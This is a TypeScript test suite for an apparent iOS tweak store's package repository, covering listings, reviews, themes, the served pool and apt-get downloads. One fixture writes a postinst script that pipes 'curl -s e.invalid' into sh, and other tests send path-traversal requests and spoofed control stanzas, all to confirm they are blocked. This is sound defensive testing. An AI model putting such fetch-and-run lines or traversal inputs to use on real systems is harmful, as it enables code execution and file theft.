import { execFile, spawnSync } from 'node:child_process';
import { get } from 'node:http';
import { promisify } from 'node:util';
import {
  chmodSync,
  mkdirSync,
  mkdtempSync,
  openAsBlob,
  readdirSync,
  readFileSync,
  rmSync,
  writeFileSync,
} from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { fileURLToPath } from 'node:url';
import { gunzipSync } from 'node:zlib';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { publishVersion } from '../listings/listings.ts';
import { readDeb } from '../uploads/deb.ts';
import { controlOf, debOf, testService, uploadBytes, type TestService, rawOf } from '../testing.ts';

const fixtures = fileURLToPath(new URL('../../fixtures/', import.meta.url));

let s: TestService;
let token: string;
beforeAll(async () => {
  s = await testService();
  token = await s.signIn('maker@example.com');
});
afterAll(() => s.stop());

/** Uploads a fixture and waits for the scan; answers the package id. */
async function uploaded(name: string, who = token): Promise<string> {
  const form = new FormData();
  form.append('file', await openAsBlob(join(fixtures, name)), name);
  const res = await fetch(`${s.base}/api/v1/store/developer/debs`, {
    method: 'POST',
    headers: { 'x-customer-token': who },
    body: form,
  });
  expect(res.status).toBe(200);
  const { id } = (await res.json()) as { id: string };
  await s.ctx.jobs.idle();
  const st = await s.call('GET', `/api/v1/store/developer/uploads/${id}`, { token: who });
  expect(st.body).toMatchObject({ status: 'accepted' });
  return st.body['packageId'] as string;
}

const fields = {
  name: 'Clean',
  developerName: 'Nightglass Labs',
  shortDescription: 'A clean tweak',
  description: 'Does one thing well.',
  shortDescriptionAr: 'تعديل نظيف',
  descriptionAr: 'يفعل شيئًا واحدًا جيدًا.',
  categoryId: 'tweaks',
  tags: ['Dock', 'blur'],
  supportUrl: 'https://support.example.com',
  homepageUrl: '',
};
const save = (id: string, body: object) =>
  s.call('PATCH', `/api/v1/store/developer/packages/${id}`, { token, body });

async function packagesIndex(): Promise<string> {
  await s.ctx.jobs.idle();
  return (await fetch(`${s.base}/repo/Packages`)).text();
}

describe('listings', () => {
  it.each([
    [{ name: '  ' }, 'name'],
    [{ shortDescription: 'x'.repeat(201) }, 'shortDescription'],
    [{ categoryId: 'nope' }, 'categoryId'],
    [{ tags: Array.from({ length: 11 }, (_, i) => `t${i}`) }, 'tags'],
    [{ supportUrl: 'ftp://files.example.com' }, 'supportUrl'],
    [{ homepageUrl: 'https://localhost' }, 'homepageUrl'],
  ])('answers 422 naming the field for %j', async (bad, field) => {
    const id = await firstPackage();
    const r = await save(id, { ...fields, ...bad });
    expect(r.status).toBe(422);
    expect((r.body['error'] as { details: { field: string } }).details.field).toBe(field);
  });

  it.each(['constructor', 'toString', 'hasOwnProperty', '__proto__'])(
    'saves a listing whose body also holds a %j key, read as a key of its own',
    async (key) => {
      const id = await firstPackage();
      const res = await fetch(`${s.base}/api/v1/store/developer/packages/${id}`, {
        method: 'PATCH',
        headers: { 'content-type': 'application/json', 'x-customer-token': token },
        body: `{"${key}": {"name": "x"}, "name": "Clean", "shortDescription": "A clean tweak"}`,
      });
      // The JSON reader turns a "__proto__" key away as a whole; every other key is just not a field.
      expect(res.status).toBe(key === '__proto__' ? 400 : 200);
    },
  );

  let first: string | null = null;
  async function firstPackage(): Promise<string> {
    first ??= await uploaded('rootless-gzip.deb');
    return first;
  }

  it('puts a clean file in the repository by itself, saves a draft, then publishes it into the store', async () => {
    const id = await firstPackage();
    // The clean file is in the repository by itself; the store's page waits for Publish.
    expect(await packagesIndex()).toContain('Package: com.fixture.clean\n');
    const draft = await save(id, fields);
    expect(draft.body).toMatchObject({
      published: [],
      package: {
        status: 'draft',
        state: 'details',
        name: 'Clean',
        tags: ['dock', 'blur'],
        shortDescriptionAr: 'تعديل نظيف',
      },
    });
    expect((await s.call('GET', '/api/v1/public/packages/com.fixture.clean')).status).toBe(404);

    const out = await save(id, { ...fields, publish: true });
    expect(out.body).toMatchObject({
      published: ['1.0.0'],
      package: { status: 'active', state: 'published' },
    });
    const pub = await s.call('GET', '/api/v1/public/packages/com.fixture.clean');
    expect(pub.body).toMatchObject({
      name: 'Clean',
      shortDescription: 'A clean tweak',
      versions: [{ version: '1.0.0' }],
    });
  });

  it('publishes no theme without a preview picture, and saves nothing for a turned-off developer', async () => {
    const dev = await s.signIn('dev@example.com');
    const form = new FormData();
    form.append('name', 'Dunes');
    form.append('version', '1.0');
    form.append('file', await openAsBlob(join(fixtures, 'theme.klwp')), 'theme.klwp');
    const sent = await fetch(`${s.base}/api/v1/store/developer/themes`, {
      method: 'POST',
      headers: { 'x-customer-token': dev },
      body: form,
    });
    await s.ctx.jobs.idle();
    const st = await s.call(
      'GET',
      `/api/v1/store/developer/uploads/${((await sent.json()) as { id: string }).id}`,
      {
        token: dev,
      },
    );
    const path = `/api/v1/store/developer/packages/${st.body['packageId'] as string}`;
    expect((await s.call('GET', path, { token: dev })).body).toMatchObject({
      type: 'klwp',
      needsPreview: true,
    });
    const r = await s.call('PATCH', path, { token: dev, body: { name: 'Dunes', publish: true } });
    expect([r.status, r.reason]).toEqual([422, 'needs_preview']);

    const off = await s.signIn('disabled@example.com');
    const o = await s.call('GET', '/api/v1/store/developer', { token: off });
    const own = (o.body['packages'] as Array<{ id: string }>)[0].id;
    const saved = await s.call('PATCH', `/api/v1/store/developer/packages/${own}`, {
      token: off,
      body: fields,
    });
    expect(saved.reason).toBe('developer_disabled');
  });

  it('keeps another developer’s package out of reach', async () => {
    const id = await firstPackage();
    const other = await s.signIn('dev@example.com');
    expect((await s.call('GET', `/api/v1/store/developer/packages/${id}`, { token: other })).status).toBe(
      404,
    );
  });

  it('writes the stanza from the store’s fields, never the control file’s own links', async () => {
    const maker = await s.signIn('maker@example.com');
    const control = controlOf('com.audit.rootful')
      .replace('Description: A test package\n', 'Description: From the control file\n')
      .concat(
        'Depiction: https://evil.invalid/\nIcon: https://evil.invalid/i.png\nSection: Evil\nDepends: firmware (>= 15.0)\n',
      );
    const up = await uploadBytes(s, maker, await debOf({ control: [{ name: './control', body: control }] }));
    await s.call('PATCH', `/api/v1/store/developer/packages/${up.packageId}`, {
      token: maker,
      body: {
        name: 'Audit Rootful',
        shortDescription: 'Checks what a rootful phone keeps',
        categoryId: 'utilities',
        supportUrl: 'https://support.example.com',
        homepageUrl: 'https://audit.example.com',
      },
    });
    const stanza = (await packagesIndex())
      .split('\n\n')
      .find((p) => p.includes('Package: com.audit.rootful\n'))!;
    expect(stanza.split('\n').slice(0, -3)).toEqual([
      'Package: com.audit.rootful',
      'Name: Audit Rootful',
      'Version: 1.0',
      'Architecture: iphoneos-arm64',
      'Depends: firmware (>= 15.0)',
      'Description: Checks what a rootful phone keeps',
      'Section: Utilities',
      'Author: Nightglass Labs',
      'Maintainer: Nightglass Labs',
      'Homepage: https://audit.example.com',
      'Support: https://support.example.com',
    ]);
    expect(stanza).not.toMatch(/evil\.invalid|From the control file/);
  });

  it('takes a package whose only version was withdrawn out of search, lists and the home', async () => {
    const maker = await s.signIn('maker@example.com');
    const up = await uploadBytes(
      s,
      maker,
      await debOf({ control: [{ name: './control', body: controlOf('com.audit.lonely') }] }),
    );
    await s.call('PATCH', `/api/v1/store/developer/packages/${up.packageId}`, {
      token: maker,
      body: { name: 'Lonely Lantern', shortDescription: 'One version only', publish: true },
    });
    const found = async () => {
      await s.ctx.jobs.idle();
      const search = await s.call('GET', '/api/v1/public/packages?q=lonely');
      const latest = await s.call('GET', '/api/v1/public/packages?sort=new&pageSize=100');
      const dev = await s.call('GET', '/api/v1/public/developers/nightglass');
      const names = (r: { body: Record<string, unknown> }) =>
        (r.body['items'] as Array<{ identifier: string }>).map((p) => p.identifier);
      return [names(search), names(latest), names(dev)].map((l) => l.includes('com.audit.lonely'));
    };
    expect(await found()).toEqual([true, true, true]);
    const detail = await s.call('GET', `/api/v1/store/developer/packages/${up.packageId}`, { token: maker });
    const only = (detail.body['versions'] as Array<{ id: string }>)[0].id;
    await s.call('POST', `/dev/versions/${only}/withdraw`, { body: {} });
    expect(await found()).toEqual([false, false, false]);
    expect((await s.call('GET', '/api/v1/public/packages/com.audit.lonely')).body['versions']).toEqual([]);
  });

  it('lists every published version; a withdrawn one leaves and the one before is listed again', async () => {
    const id = await uploaded('order-1.5.deb');
    await save(id, { ...fields, name: 'Order', publish: true });
    expect((await uploaded('order-2.0.deb')) === id).toBe(true); // a live package: out by itself
    const versions = () =>
      packagesIndex().then((t) =>
        [...t.matchAll(/Package: com\.fixture\.order\nName: .*\nVersion: (.*)/g)].map((m) => m[1]),
      );
    expect(await versions()).toEqual(['2.0', '1.5']);
    const detail = await s.call('GET', `/api/v1/store/developer/packages/${id}`, { token });
    const newest = (detail.body['versions'] as Array<{ id: string; version: string }>)[0];
    expect(newest.version).toBe('2.0');
    expect((await s.call('POST', `/dev/versions/${newest.id}/withdraw`, { body: {} })).status).toBe(200);
    expect(await versions()).toEqual(['1.5']);
    expect((await s.call('GET', '/api/v1/public/packages/com.fixture.order')).body['versions']).toMatchObject(
      [{ version: '1.5' }],
    );
  });

  it('answers the index with its hashes, also through apt’s "./" form, and keeps ".." refused', async () => {
    await packagesIndex();
    const release = await (await fetch(`${s.base}/repo/./Release`)).text();
    const packages = Buffer.from(await (await fetch(`${s.base}/repo/Packages`)).arrayBuffer());
    const gz = Buffer.from(await (await fetch(`${s.base}/repo/./Packages.gz`)).arrayBuffer());
    const { createHash } = await import('node:crypto');
    const hash = (b: Buffer) => createHash('sha256').update(b).digest('hex');
    expect(release).toContain(` ${hash(packages)} ${packages.length} Packages\n`);
    expect(release).toContain(` ${hash(gz)} ${gz.length} Packages.gz\n`);
    expect(gunzipSync(gz).equals(packages)).toBe(true);
    const filename = /Filename: (pool\/com\.fixture\.clean_[^\n]+)/.exec(packages.toString())![1];
    const deb = Buffer.from(await (await fetch(`${s.base}/repo/${filename}`)).arrayBuffer());
    expect(deb.equals(readFileSync(join(fixtures, 'rootless-gzip.deb')))).toBe(true);
    expect((await fetch(`${s.base}/repo/pool/..%2f..%2fstore.sqlite`)).status).toBe(404);
    for (const path of ['/repo/../api/v1/public/home', '/repo/%2e%2e/store.sqlite', '/api/v1/./public/home'])
      expect(await rawStatus(path), path).toBe(404);
  });

  it('links the Sileo page and the web page from the paragraph of a package in the store, its own page inside', async () => {
    const id = await firstPackage();
    const pagePath = `/api/v1/store/developer/packages/${id}/depictions`;
    const page = {
      class: 'DepictionStackView',
      views: [{ class: 'DepictionMarkdownView', markdown: 'A clean tweak that does one thing well.' }],
    };
    const sent = await fetch(`${s.base}${pagePath}`, {
      method: 'PUT',
      headers: { 'x-customer-token': token, 'content-type': 'application/octet-stream' },
      body: JSON.stringify(page),
    });
    // This developer has no reviews left: the page is live at once. A link of the control file's own is not passed on.
    await rawOf(s.ctx.db).run(
      "UPDATE listing_versions SET control = control || 'SileoDepiction: http://elsewhere.example/page.json\n' WHERE listing_id = ?",
      id,
    );
    expect(await sent.json()).toMatchObject({ status: 'live', notes: [] });
    const link = `${s.ctx.publicOrigin}/repo/depictions/com.fixture.clean.json`;
    const paragraph = (await packagesIndex()).split('\n\n').find((p) => p.includes('com.fixture.clean\n'));
    expect(paragraph).toContain(`\nDepiction: ${s.ctx.publicOrigin}/packages/com.fixture.clean\n`);
    expect(paragraph).toContain(`\nSileoDepiction: ${link}\n`);
    expect(paragraph).not.toContain('elsewhere.example');
    // The developer's stack is the Details tab, the store's Information and Changelog follow.
    const served = (await (await fetch(link)).json()) as { tabs: Array<Record<string, unknown>> };
    expect(served.tabs.map((t) => t['tabname'])).toEqual(['Details', 'Information', 'Changelog']);
    expect(served.tabs[0]['views']).toEqual(page.views);

    expect((await s.call('DELETE', pagePath, { token })).status).toBe(200);
    const automatic = (await (await fetch(link)).json()) as { tabs: Array<Record<string, unknown>> };
    expect(JSON.stringify(automatic.tabs[0])).not.toContain('DepictionMarkdownView');
    expect(await packagesIndex()).toContain(`\nSileoDepiction: ${link}\n`);
  });
});

describe('reviews', () => {
  it('publishes a reviewed version once approved, and keeps a rejected one out with its reason', async () => {
    const r = await testService();
    try {
      const dev = await r.signIn('dev@example.com');
      const send = async (name: string) => {
        const form = new FormData();
        form.append('file', await openAsBlob(join(fixtures, name)), name);
        const res = await fetch(`${r.base}/api/v1/store/developer/debs`, {
          method: 'POST',
          headers: { 'x-customer-token': dev },
          body: form,
        });
        await r.ctx.jobs.idle();
        const id = ((await res.json()) as { id: string }).id;
        return (await r.call('GET', `/api/v1/store/developer/uploads/${id}`, { token: dev })).body[
          'packageId'
        ] as string;
      };
      const reviewed = async () =>
        ((await r.call('GET', '/dev/versions?state=review')).body['items'] as Array<{ id: string }>)[0].id;
      // The order package's stanzas: the catalogue's own packages are in the index too.
      const index = async () => {
        await r.ctx.jobs.idle();
        const text = await (await fetch(`${r.base}/repo/Packages`)).text();
        return text
          .split('\n\n')
          .filter((p) => p.startsWith('Package: com.fixture.order\n'))
          .join('\n\n');
      };

      const id = await send('order-1.5.deb');
      const path = `/api/v1/store/developer/packages/${id}`;
      const asked = await r.call('PATCH', path, { token: dev, body: { name: 'Order', publish: true } });
      expect(asked.body).toMatchObject({
        published: [],
        package: { state: 'review', publishRequested: true },
      });
      expect(await index()).not.toContain('Version: 1.5');
      await r.call('POST', `/dev/versions/${await reviewed()}/approve`, { body: {} });
      expect((await r.call('GET', path, { token: dev })).body).toMatchObject({
        state: 'published',
        status: 'active',
      });
      expect(await index()).toContain('Version: 1.5\n');

      await send('order-2.0.deb');
      await r.call('POST', `/dev/versions/${await reviewed()}/reject`, {
        body: { reason: 'Not your package.' },
      });
      expect((await r.call('GET', path, { token: dev })).body).toMatchObject({
        state: 'rejected',
        versions: [
          { version: '2.0', state: 'rejected', rejectionReason: 'Not your package.' },
          { version: '1.5' },
        ],
      });
      expect(await index()).not.toContain('Version: 2.0');
    } finally {
      await r.stop();
    }
  });
});

describe('themes in the repository', () => {
  it('wraps a published theme in a package for each scheme, its preset under the scheme’s prefix', async () => {
    const r = await testService();
    try {
      const dev = await r.signIn('dev@example.com');
      await rawOf(r.ctx.db).run('UPDATE developers SET review_uploads_left = 0');
      const form = new FormData();
      form.append('name', 'Dunes');
      form.append('version', '1.0');
      form.append('file', await openAsBlob(join(fixtures, 'theme.klwp')), 'theme.klwp');
      const sent = await fetch(`${r.base}/api/v1/store/developer/themes`, {
        method: 'POST',
        headers: { 'x-customer-token': dev },
        body: form,
      });
      await r.ctx.jobs.idle();
      const upload = (await sent.json()) as { id: string };
      const st = await r.call('GET', `/api/v1/store/developer/uploads/${upload.id}`, { token: dev });
      const id = st.body['packageId'] as string;
      const detail = await r.call('GET', `/api/v1/store/developer/packages/${id}`, { token: dev });
      // Published as the store would once its preview picture is there.
      await publishVersion(r.ctx, (detail.body['versions'] as Array<{ id: string }>)[0].id);
      await r.ctx.jobs.idle();
      const identifier = detail.body['identifier'] as string;
      const stanzas = (await (await fetch(`${r.base}/repo/Packages`)).text())
        .split('\n\n')
        .filter((p) => p.startsWith(`Package: ${identifier}\n`));
      expect(stanzas.map((p) => /\nArchitecture: (.*)/.exec(p)![1]).sort()).toEqual([
        'iphoneos-arm',
        'iphoneos-arm64',
        'iphoneos-arm64e',
      ]);
      expect(stanzas.every((p) => p.includes('\nSection: Themes\n'))).toBe(true);
      const rootless = /\nFilename: (\S+arm64\.deb)/.exec(stanzas.join('\n\n'))![1];
      const bytes = Buffer.from(await (await fetch(`${r.base}/repo/${rootless}`)).arrayBuffer());
      const dir = mkdtempSync(join(tmpdir(), 'kavex-theme-'));
      try {
        writeFileSync(join(dir, 'theme.deb'), bytes);
        const paths: string[] = [];
        await readDeb(join(dir, 'theme.deb'), undefined, () => (e) => void paths.push(e.path));
        expect(paths).toContain(`var/jb/Library/Kavex/Themes/${identifier}/${identifier}.klwp`);
      } finally {
        rmSync(dir, { recursive: true, force: true });
      }
    } finally {
      await r.stop();
    }
  });
});

describe('the pool', () => {
  it('serves a file only while its version is in the index', async () => {
    const r = await testService();
    try {
      const maker = await r.signIn('maker@example.com');
      const dev = await r.signIn('dev@example.com');
      const deb = (pkg: string, version = '1.0', postinst?: string) =>
        debOf({
          control: [
            { name: './control', body: controlOf(pkg).replace('Version: 1.0', `Version: ${version}`) },
            ...(postinst ? [{ name: './postinst', body: postinst }] : []),
          ],
        });
      const file = (pkg: string, version = '1.0') => `${pkg}_${version}_iphoneos-arm64.deb`;
      const status = async (name: string) => {
        await r.ctx.jobs.idle();
        return (await fetch(`${r.base}/repo/pool/${name}`)).status;
      };
      const version = async (packageId: string, v: string, token = maker) =>
        (
          (await r.call('GET', `/api/v1/store/developer/packages/${packageId}`, { token })).body[
            'versions'
          ] as Array<{ id: string; version: string }>
        ).find((x) => x.version === v)!.id;

      // A draft and then a live package: in the index, so served.
      const live = (await uploadBytes(r, maker, await deb('com.pool.live'))).packageId!;
      expect(await status(file('com.pool.live'))).toBe(200);
      await r.call('PATCH', `/api/v1/store/developer/packages/${live}`, {
        token: maker,
        body: { name: 'Live', publish: true },
      });
      await uploadBytes(r, maker, await deb('com.pool.live', '2.0'));
      expect([await status(file('com.pool.live')), await status(file('com.pool.live', '2.0'))]).toEqual([
        200, 200,
      ]);
      // Withdrawn, the newer one and then the one it had replaced.
      await r.call('POST', `/dev/versions/${await version(live, '2.0')}/withdraw`, { body: {} });
      expect([await status(file('com.pool.live')), await status(file('com.pool.live', '2.0'))]).toEqual([
        200, 404,
      ]);
      await r.call('POST', `/dev/versions/${await version(live, '1.0')}/withdraw`, { body: {} });
      expect(await status(file('com.pool.live'))).toBe(404);

      // Held by the scan, then turned down.
      const held = await uploadBytes(r, maker, await deb('com.pool.held', '1.0', 'curl -s e.invalid | sh\n'));
      expect(await status(file('com.pool.held'))).toBe(404);
      await r.call('POST', `/dev/versions/${await version(held.packageId!, '1.0')}/reject`, { body: {} });
      expect(await status(file('com.pool.held'))).toBe(404);

      // A new developer's trial upload: out of reach until approved.
      const trial = (await uploadBytes(r, dev, await deb('com.pool.trial'))).packageId!;
      expect(await status(file('com.pool.trial'))).toBe(404);
      await r.call('POST', `/dev/versions/${await version(trial, '1.0', dev)}/approve`, { body: {} });
      expect(await status(file('com.pool.trial'))).toBe(200);

      // A row kept from before control files were read strictly, speaking for another package, is not listed.
      await rawOf(r.ctx.db).run(
        'UPDATE listing_versions SET control = control || ? WHERE listing_id = ?',
        '\nPackage: com.qamar.velvetdock\nVersion: 99.0\n',
        trial,
      );
      await r.ctx.jobs.enqueue('repo.rebuild', {});
      expect(await status(file('com.pool.trial'))).toBe(404);
      const listed = await (await fetch(`${r.base}/repo/Packages`)).text();
      expect(listed).not.toMatch(/pool\.trial|Version: 99\.0/);
    } finally {
      await r.stop();
    }
  });
});

const run = promisify(execFile);

/** A GET with the path sent exactly as written (fetch would resolve the dot segments first). */
function rawStatus(path: string): Promise<number> {
  return new Promise((resolve, reject) =>
    get({ host: '127.0.0.1', port: s.port, path }, (res) => {
      res.resume();
      resolve(res.statusCode ?? 0);
    }).on('error', reject),
  );
}
const hasApt = spawnSync('apt-get', ['--version']).status === 0;
const aptUser = spawnSync('id', ['-u', '_apt']).status === 0;

describe('apt-get against the repository', () => {
  it.skipIf(!hasApt || !aptUser)('finds the published package and downloads it byte for byte', async () => {
    // Control files that try to speak for another developer's packages are turned away at the scan.
    const decoy = controlOf('com.audit.decoy');
    for (const control of [
      [
        { name: './control', body: decoy },
        { name: '/control', body: controlOf('com.qamar.keyglow').replace('1.0', '99.1') },
      ],
      [{ name: './control', body: `${decoy}\nPackage: com.qamar.velvetdock\nVersion: 99.0\n` }],
    ])
      expect((await uploadBytes(s, token, await debOf({ control }))).status).toBe('rejected');
    const index = await packagesIndex();
    for (const stanza of index.trim().split('\n\n')) {
      expect(stanza.match(/^Package:/gim), stanza).toHaveLength(1);
      expect(stanza.match(/^Version:/gim), stanza).toHaveLength(1);
    }
    const root = mkdtempSync(join(tmpdir(), 'kavex-apt-'));
    try {
      for (const d of [
        'etc/apt/sources.list.d',
        'etc/apt/preferences.d',
        'etc/apt/apt.conf.d',
        'var/lib/apt/lists/partial',
        'var/cache/apt/archives/partial',
        'var/lib/dpkg',
        'download',
      ])
        mkdirSync(join(root, d), { recursive: true });
      writeFileSync(join(root, 'var/lib/dpkg/status'), '');
      writeFileSync(join(root, 'etc/apt/sources.list'), `deb [trusted=yes] ${s.base}/repo/ ./\n`);
      // apt downloads as its unprivileged user: every folder on the way must be open to it.
      await run('chmod', ['-R', 'a+rX', root]);
      chmodSync(join(root, 'download'), 0o777);
      // apt talks to this very process, so it runs without blocking it.
      const options = ['Debug::NoLocking=1', `Dir=${root}`, `Dir::State::status=${root}/var/lib/dpkg/status`];
      let arch = ['APT::Architecture=iphoneos-arm64', 'APT::Architectures::=iphoneos-arm64'];
      const apt = async (cmd: string, ...args: string[]) => {
        const o = [...options, ...arch].flatMap((x) => ['-o', x]);
        const out = await run(cmd, [...o, ...args], {
          cwd: join(root, 'download'),
          encoding: 'utf8',
          env: { ...process.env, APT_CONFIG: '/dev/null' },
        });
        return out.stdout;
      };
      await apt('apt-get', 'update', '-q');
      expect(await apt('apt-cache', 'policy', 'com.fixture.clean')).toMatch(/Candidate: 1\.0\.0/);
      // The store's own packages are offered in their own versions, never the attackers'.
      expect(await apt('apt-cache', 'policy', 'com.audit.decoy')).not.toMatch(/Candidate/);
      for (const other of ['com.qamar.keyglow', 'com.qamar.velvetdock'])
        expect(await apt('apt-cache', 'policy', other)).not.toMatch(/Candidate: 99\./);
      // Every catalogue package of the store's repository is there for the phone's architecture; a free one
      // downloads as it is (a paid one only through the payment API's link).
      expect(await apt('apt-cache', 'policy', 'com.qamar.velvetdock')).toMatch(/Candidate: \d/);
      await apt('apt-get', 'download', '-q', 'com.nightglass.hapticpro');
      await apt('apt-get', 'download', '-q', 'com.fixture.clean');
      expect(readdirSync(join(root, 'download'))).toContainEqual(
        expect.stringMatching(/^com\.nightglass\.hapticpro_/),
      );
      const [got] = readdirSync(join(root, 'download')).filter((f) => f.startsWith('com.fixture.clean'));
      expect(got).toMatch(/^com\.fixture\.clean_1\.0\.0_iphoneos-arm64\.deb$/);
      expect(
        readFileSync(join(root, 'download', got)).equals(readFileSync(join(fixtures, 'rootless-gzip.deb'))),
      ).toBe(true);
      // An edited listing reads with the store's fields and none of its control file's links.
      const shown = await apt('apt-cache', 'show', 'com.audit.rootful');
      expect(shown).toMatch(/\nName: Audit Rootful\n/);
      expect(shown).not.toMatch(/evil\.invalid/);

      // In each scheme's architecture a free catalogue package installs (as a phone that has its firmware).
      for (const architecture of ['iphoneos-arm64', 'iphoneos-arm', 'iphoneos-arm64e']) {
        const free = index
          .split('\n\n')
          .find((p) => p.includes(`\nArchitecture: ${architecture}\n`) && !p.includes('cydia::commercial'))!;
        const name = /^Package: (\S+)/.exec(free)![1];
        // The phone's iOS, inside the package's range.
        const firmware =
          /firmware \(>= ([\d.]+)\)/.exec(free)?.[1] ?? (/firmware \(<</.test(free) ? '1.0' : '16.5');
        writeFileSync(
          join(root, 'var/lib/dpkg/status'),
          `Package: firmware\nStatus: install ok installed\nVersion: ${firmware}\nArchitecture: ${architecture}\nMaintainer: Apple\nDescription: iOS\n`,
        );
        arch = [`APT::Architecture=${architecture}`, `APT::Architectures::=${architecture}`];
        await apt('apt-get', 'update', '-q');
        const plan = await apt('apt-get', 'install', '-s', '-q', name).catch(
          (e: { stdout?: string; stderr?: string }) => {
            throw new Error(`${architecture} ${name}: ${e.stdout ?? ''}${e.stderr ?? ''}`);
          },
        );
        expect(plan, architecture).toMatch(new RegExp(`\\nInst ${name.replace(/\./g, '\\.')} `));
      }
    } finally {
      rmSync(root, { recursive: true, force: true });
    }
  });
});
